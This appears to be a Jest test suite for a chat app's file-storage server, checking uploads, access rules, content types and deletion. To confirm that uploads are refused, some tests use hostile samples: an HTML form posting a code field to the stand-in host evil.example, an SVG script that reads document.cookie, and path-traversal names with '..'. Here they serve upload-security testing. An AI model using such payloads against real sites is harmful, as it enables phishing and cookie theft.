import fs from 'node:fs';
import path from 'node:path';
import { MAX_UPLOAD_BYTES } from '../../protocol';
import type { FileMeta } from './files';
import { api, signIn, startTestServer, testPicture, type SignedIn, type TestServer } from './testkit';

let t: TestServer;
let base: string;
let a: SignedIn;
let b: SignedIn;
let c: SignedIn;
let channel: string;

// Each test gets its own server and data folder, so a listing or a file count in a test sees
// nothing from the tests before it.
beforeEach(async () => {
  t = await startTestServer();
  base = t.server.url;
  [a, b, c] = await Promise.all([signIn(base), signIn(base), signIn(base)]);
  // Sorting makes the channel the same whichever participant is named first: uids "k9" and "b2"
  // give "b2k9" in both orders.
  channel = [a.uid, b.uid].sort().join('');
});
// The arrow reads `t` when it runs, so after the restart test it stops the replacement server, not
// the one already closed.
afterEach(() => t.stop());

/** Pictures of other shades: `photos[0]` a JPEG, the others PNGs. */
let photos: Uint8Array[];
beforeAll(async () => {
  photos = await Promise.all([testPicture(0, 'jpeg'), testPicture(1), testPicture(2), testPicture(3)]);
});
const text = (s: string) => new TextEncoder().encode(s);

async function upload(token: string | null, objectPath: string, body: Uint8Array = photos[0], metadata?: Record<string, string>, contentType = 'image/jpeg') {
  const headers: Record<string, string> = { 'Content-Type': contentType };
  if (token) headers.Authorization = `Bearer ${token}`;
  if (metadata) headers['X-Upload-Metadata'] = encodeURIComponent(JSON.stringify(metadata));
  const res = await fetch(`${base}/v1/storage/upload?path=${encodeURIComponent(objectPath)}`, { method: 'POST', headers, body: Buffer.from(body) });
  return { status: res.status, body: (await res.json()) as { object?: FileMeta; error?: { code: string } } };
}

const urlOf = (token: string, objectPath: string) => api<{ url: string }>(base, 'POST', '/v1/storage/downloadUrl', { path: objectPath }, token);
const remove = (token: string, objectPath: string) => api(base, 'POST', '/v1/storage/delete', { path: objectPath }, token);
/**
 * The two uids are themselves the metadata keys. The owner is the sender unless a third argument
 * says otherwise, which the rule cases use to claim another user's name.
 */
const chatMeta = (sender: string, receiver: string, owner = sender) => ({ [sender]: '', [receiver]: '', fileOwnerId: owner });

describe('files', () => {
  test('upload, download address, download, delete', async () => {
    const objectPath = `userPhotos/${a.uid}/5f0c1e2a-photo`;
    const up = await upload(a.token, objectPath, photos[0]);
    expect(up.status).toBe(200);
    expect(up.body.object).toEqual({ path: objectPath, size: photos[0].length, contentType: 'image/jpeg', customMetadata: {} });

    const { body } = await urlOf(b.token, objectPath);
    // The object path can be read back from the address: decode, cut at "?", last three segments.
    expect(decodeURIComponent(body.url).split('?')[0].split('/').slice(-3).join('/')).toBe(objectPath);
    const download = await fetch(body.url);
    expect(download.status).toBe(200);
    expect(download.headers.get('content-type')).toBe('image/jpeg');
    expect(new Uint8Array(await download.arrayBuffer())).toEqual(photos[0]);

    // The address without its token, or with another, gives nothing.
    const bare = body.url.split('?')[0];
    expect((await fetch(bare)).status).toBe(404);
    expect((await fetch(`${bare}?token=guess`)).status).toBe(404);

    expect((await remove(a.token, objectPath)).status).toBe(200);
    expect((await fetch(body.url)).status).toBe(404);
    expect((await remove(a.token, objectPath)).body.error?.code).toBe('storage/object-not-found');
    expect(fs.readdirSync(path.join(t.dataDir, 'files'))).toEqual([]);
  });

  test('replacing an object ends its old address', async () => {
    const objectPath = `userPhotos/${a.uid}/p`;
    await upload(a.token, objectPath, photos[1]);
    const old = (await urlOf(a.token, objectPath)).body.url;
    await upload(a.token, objectPath, photos[2]);
    expect((await fetch(old)).status).toBe(404);
    const fresh = (await urlOf(a.token, objectPath)).body.url;
    expect(new Uint8Array(await (await fetch(fresh)).arrayBuffer())).toEqual(photos[2]);
    expect(fs.readdirSync(path.join(t.dataDir, 'files'))).toHaveLength(1);
  });

  test('an upload over the size cap is refused and stores nothing', async () => {
    // One byte above the cap is the smallest size that must be refused.
    const res = await upload(a.token, `userPhotos/${a.uid}/big`, new Uint8Array(MAX_UPLOAD_BYTES + 1));
    expect([res.status, res.body.error?.code]).toEqual([413, 'storage/invalid-argument']);
    expect(t.server.statFile(`userPhotos/${a.uid}/big`)).toBeNull();
  });

  test.each([
    ['a path with ..', `userPhotos/x/../y`, undefined],
    ['an empty segment', `userPhotos//y`, undefined],
  ])('a bad path (%s) is refused', async (_name, objectPath) => {
    // The path sits in the query, where URL parsing does not collapse "..", so the server receives
    // the segments just as written.
    const res = await upload(a.token, objectPath);
    expect([res.status, res.body.error?.code]).toEqual([400, 'storage/invalid-argument']);
  });

  test('bad metadata is refused', async () => {
    const headers = { Authorization: `Bearer ${a.token}`, 'X-Upload-Metadata': '%7Bnot-json' };
    const res = await fetch(`${base}/v1/storage/upload?path=${encodeURIComponent(`userPhotos/${a.uid}/p`)}`, { method: 'POST', headers, body: Buffer.from(photos[0]) });
    expect(res.status).toBe(400);
    const nonString = await upload(a.token, `userPhotos/${a.uid}/p`, photos[0], { n: 1 } as unknown as Record<string, string>);
    expect(nonString.body.error?.code).toBe('storage/invalid-argument');
  });

  // What a hostile client would plant under a picture's name: a sign-in page, a drawing with a script.
  const page = '<!doctype html><form action="https://evil.example/"><input name="code"></form>';
  const svg = '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(document.cookie)</script></svg>';
  test.each([
    ['a page', page, 'image/png'],
    ['a drawing with a script', svg, 'image/jpeg'],
    ['a drawing with a script, as a drawing', svg, 'image/svg+xml'],
    ['a page, with a list of types', page, 'image/png, text/html'],
    ['a page, as a page', page, 'text/html'],
  ])('%s under a picture\'s name is refused and stores nothing', async (_name, body, contentType) => {
    for (const objectPath of [`userPhotos/${a.uid}/x.jpg`, `chatImages/${channel}/x.jpg`]) {
      const metadata = objectPath.startsWith('chat') ? chatMeta(a.uid, b.uid) : undefined;
      const res = await upload(a.token, objectPath, text(body), metadata, contentType);
      expect([res.status, res.body.error?.code]).toEqual(contentType.startsWith('image/') && !contentType.includes(',') && contentType !== 'image/svg+xml'
        ? [400, 'storage/invalid-argument']
        : [403, 'storage/unauthorized']);
      expect(t.server.statFile(objectPath)).toBeNull();
    }
  });

  test('a picture is stored and served as the type its bytes are, with no sniffing and no page', async () => {
    const objectPath = `userPhotos/${a.uid}/x.jpg`;
    // PNG bytes sent as a JPEG.
    expect((await upload(a.token, objectPath, photos[1], undefined, 'image/jpeg')).body.object?.contentType).toBe('image/png');
    const res = await fetch((await urlOf(a.token, objectPath)).body.url);
    expect(res.headers.get('content-type')).toBe('image/png');
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('content-security-policy')).toContain('sandbox');
  });

  test('an object stored with another type, from before uploads were decoded, is served as bytes to save', async () => {
    const objectPath = `userPhotos/${a.uid}/old.jpg`;
    t.server.putFile(objectPath, text(page), { contentType: 'text/html' });
    const res = await fetch(t.server.downloadUrl(objectPath) as string);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toBe('application/octet-stream');
    expect(res.headers.get('content-disposition')).toBe('attachment');
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
  });

  test.each(['gif', 'webp'] as const)('a %s picture is taken', async (format) => {
    const res = await upload(a.token, `userPhotos/${a.uid}/p.${format}`, await testPicture(5, format), undefined, `image/${format}`);
    expect([res.status, res.body.object?.contentType]).toEqual([200, `image/${format}`]);
  });
});

describe('file rules', () => {
  type Step = (ids: { a: SignedIn; b: SignedIn; c: SignedIn; channel: string }) => Promise<{ status: number; body: { error?: { code: string } } }>;
  const cases: [string, Step, boolean][] = [
    ['the owner uploads a profile photo', ({ a }) => upload(a.token, `userPhotos/${a.uid}/p1`), true],
    ['another user uploads into my photos', ({ a, b }) => upload(b.token, `userPhotos/${a.uid}/p1`), false],
    ['a signed-out upload', ({ a }) => upload(null, `userPhotos/${a.uid}/p1`), false],
    ['an upload outside the known folders', ({ a }) => upload(a.token, `other/${a.uid}/p1`), false],
    ['a participant uploads a chat photo', ({ a, b, channel }) => upload(a.token, `chatImages/${channel}/i1.jpg`, photos[0], chatMeta(a.uid, b.uid)), true],
    ['the receiver uploads one', ({ a, b, channel }) => upload(b.token, `chatImages/${channel}/i1.jpg`, photos[0], chatMeta(b.uid, a.uid)), true],
    ['a chat photo without metadata', ({ a, channel }) => upload(a.token, `chatImages/${channel}/i1.jpg`), false],
    ['in another owner\'s name', ({ a, b, channel }) => upload(a.token, `chatImages/${channel}/i1.jpg`, photos[0], chatMeta(a.uid, b.uid, b.uid)), false],
    ['an outsider naming the two', ({ a, b, c, channel }) => upload(c.token, `chatImages/${channel}/i1.jpg`, photos[0], { ...chatMeta(a.uid, b.uid), fileOwnerId: c.uid }), false],
    ['participants not making the channel', ({ a, c, channel }) => upload(a.token, `chatImages/${channel}/i1.jpg`, photos[0], chatMeta(a.uid, c.uid)), false],
    ['a third participant key', ({ a, b, c, channel }) => upload(a.token, `chatImages/${channel}/i1.jpg`, photos[0], { ...chatMeta(a.uid, b.uid), [c.uid]: '' }), false],
    ['a participant key with a value', ({ a, b, channel }) => upload(a.token, `chatImages/${channel}/i1.jpg`, photos[0], { ...chatMeta(a.uid, b.uid), [b.uid]: 'x' }), false],
    ['a profile photo as a PNG', ({ a }) => upload(a.token, `userPhotos/${a.uid}/p1`, photos[1], undefined, 'image/png'), true],
    ['a profile "photo" that is a page', ({ a }) => upload(a.token, `userPhotos/${a.uid}/p1`, photos[0], undefined, 'text/html'), false],
    ['a profile "photo" without a content type', ({ a }) => upload(a.token, `userPhotos/${a.uid}/p1`, photos[0], undefined, 'application/octet-stream'), false],
    ['a profile "photo" as a drawing', ({ a }) => upload(a.token, `userPhotos/${a.uid}/p1`, photos[0], undefined, 'image/svg+xml'), false],
    ['a profile photo of a type the backend cannot decode', ({ a }) => upload(a.token, `userPhotos/${a.uid}/p1`, photos[0], undefined, 'image/heic'), false],
    ['a profile photo with its type in capitals', ({ a }) => upload(a.token, `userPhotos/${a.uid}/p1`, photos[0], undefined, 'IMAGE/JPEG'), false],
    ['a profile photo carrying the thumbnail marker', ({ a }) => upload(a.token, `userPhotos/${a.uid}/thumb_p1`, photos[0], { thumbnailOf: 'p1' }), false],
    ...(['a?b.jpg', 'a#b.jpg', 'a b.jpg', '.hidden', '..x', 'ünïcode.jpg', 'x'.repeat(129)].map((name) => [
      `a profile photo named ${JSON.stringify(name.length > 20 ? `${name.slice(0, 8)}… (${name.length})` : name)}`,
      (({ a }) => upload(a.token, `userPhotos/${a.uid}/${name}`)) as Step,
      false,
    ]) as [string, Step, boolean][]),
    ['a chat photo named with a "?"', ({ a, b, channel }) => upload(a.token, `chatImages/${channel}/i?1.jpg`, photos[0], chatMeta(a.uid, b.uid)), false],
    ['a profile photo named as the app names them', ({ a }) => upload(a.token, `userPhotos/${a.uid}/0b1c0e2a-6f3d-11f0-9a1b-0242ac120002`), true],
    ['a chat photo from a participant the other has blocked', ({ a, b, channel }) => {
      t.server.db.commit([{ op: 'set', path: `blacklist/${b.uid}`, data: { blacklistedUsers: [a.uid] } }]);
      return upload(a.token, `chatImages/${channel}/i1.jpg`, photos[0], chatMeta(a.uid, b.uid));
    }, false],
    ['a chat photo from the blocker to the user they blocked', ({ a, b, channel }) => {
      t.server.db.commit([{ op: 'set', path: `blacklist/${b.uid}`, data: { blacklistedUsers: [a.uid] } }]);
      return upload(b.token, `chatImages/${channel}/i1.jpg`, photos[0], chatMeta(b.uid, a.uid));
    }, true],
    ['a chat "photo" that is a program', ({ a, b, channel }) => upload(a.token, `chatImages/${channel}/i1.jpg`, photos[0], chatMeta(a.uid, b.uid), 'application/x-msdownload'), false],
  ];

  test.each(cases)('%s', async (_name, step, allowed) => {
    const res = await step({ a, b, c, channel });
    if (allowed) expect(res.status).toBe(200);
    else {
      expect([401, 403, 400]).toContain(res.status);
      expect(['storage/unauthorized', 'storage/unauthenticated']).toContain(res.body.error?.code);
      // With a new server for each case, an empty list means the refused upload left nothing
      // behind.
      expect(t.server.listFiles('')).toEqual([]);
    }
  });

  test('chat photos: addresses for the two participants only, deletion for the owner only, no overwrite by the other', async () => {
    const objectPath = `chatImages/${channel}/i1.jpg`;
    await upload(a.token, objectPath, photos[0], chatMeta(a.uid, b.uid));
    expect((await urlOf(a.token, objectPath)).status).toBe(200);
    expect((await urlOf(b.token, objectPath)).status).toBe(200);
    expect((await urlOf(c.token, objectPath)).body.error?.code).toBe('storage/unauthorized');
    expect((await upload(b.token, objectPath, photos[1], chatMeta(b.uid, a.uid))).body.error?.code).toBe('storage/unauthorized');
    expect((await remove(b.token, objectPath)).body.error?.code).toBe('storage/unauthorized');
    expect((await remove(a.token, objectPath)).status).toBe(200);
  });

  test('profile photos: any signed-in user gets the address, only the owner deletes', async () => {
    const objectPath = `userPhotos/${a.uid}/p`;
    await upload(a.token, objectPath);
    expect((await urlOf(c.token, objectPath)).status).toBe(200);
    expect((await api(base, 'POST', '/v1/storage/downloadUrl', { path: objectPath })).body.error?.code).toBe('storage/unauthenticated');
    expect((await remove(b.token, objectPath)).body.error?.code).toBe('storage/unauthorized');
    // The refused deletion must leave the object in place.
    expect(t.server.statFile(objectPath)).not.toBeNull();
  });
});

describe('the file API of the backend', () => {
  test('upload handlers run with the stored object, and a failing handler undoes the upload', async () => {
    const seen: [string, FileMeta][] = [];
    t.server.onFileStored((p, meta) => seen.push([p, meta]));
    const objectPath = `userPhotos/${a.uid}/p`;
    await upload(a.token, objectPath, photos[1]);
    expect(seen).toEqual([[objectPath, expect.objectContaining({ path: objectPath, size: photos[1].length, uploaderUid: a.uid })]]);

    const off = t.server.onFileStored(() => {
      throw new Error('queue full');
    });
    const failed = await upload(a.token, `userPhotos/${a.uid}/q`);
    expect(failed.status).toBe(500);
    expect(t.server.statFile(`userPhotos/${a.uid}/q`)).toBeNull();
    off();
  });

  test('putFile, readFile, downloadUrl and deleteFile skip rules and handlers', async () => {
    const handler = jest.fn();
    t.server.onFileStored(handler);
    const objectPath = `userPhotos/${a.uid}/thumb_p`;
    t.server.putFile(objectPath, photos[3], { contentType: 'image/png' });
    expect(handler).not.toHaveBeenCalled();
    expect(t.server.readFile(objectPath)?.bytes).toEqual(Buffer.from(photos[3]));
    const url = t.server.downloadUrl(objectPath);
    expect(url).toMatch(new RegExp(`^${base}/v1/files/`));
    expect((await fetch(url as string)).status).toBe(200);
    expect(t.server.deleteFile(objectPath)).toBe(true);
    expect(t.server.downloadUrl(objectPath)).toBeNull();
    expect(() => t.server.putFile('../escape', photos[0])).toThrow();
  });

  test('files survive a restart', async () => {
    const objectPath = `userPhotos/${a.uid}/p`;
    await upload(a.token, objectPath, photos[2]);
    t = await t.restart();
    base = t.server.url;
    expect(t.server.readFile(objectPath)?.bytes).toEqual(Buffer.from(photos[2]));
  });
});
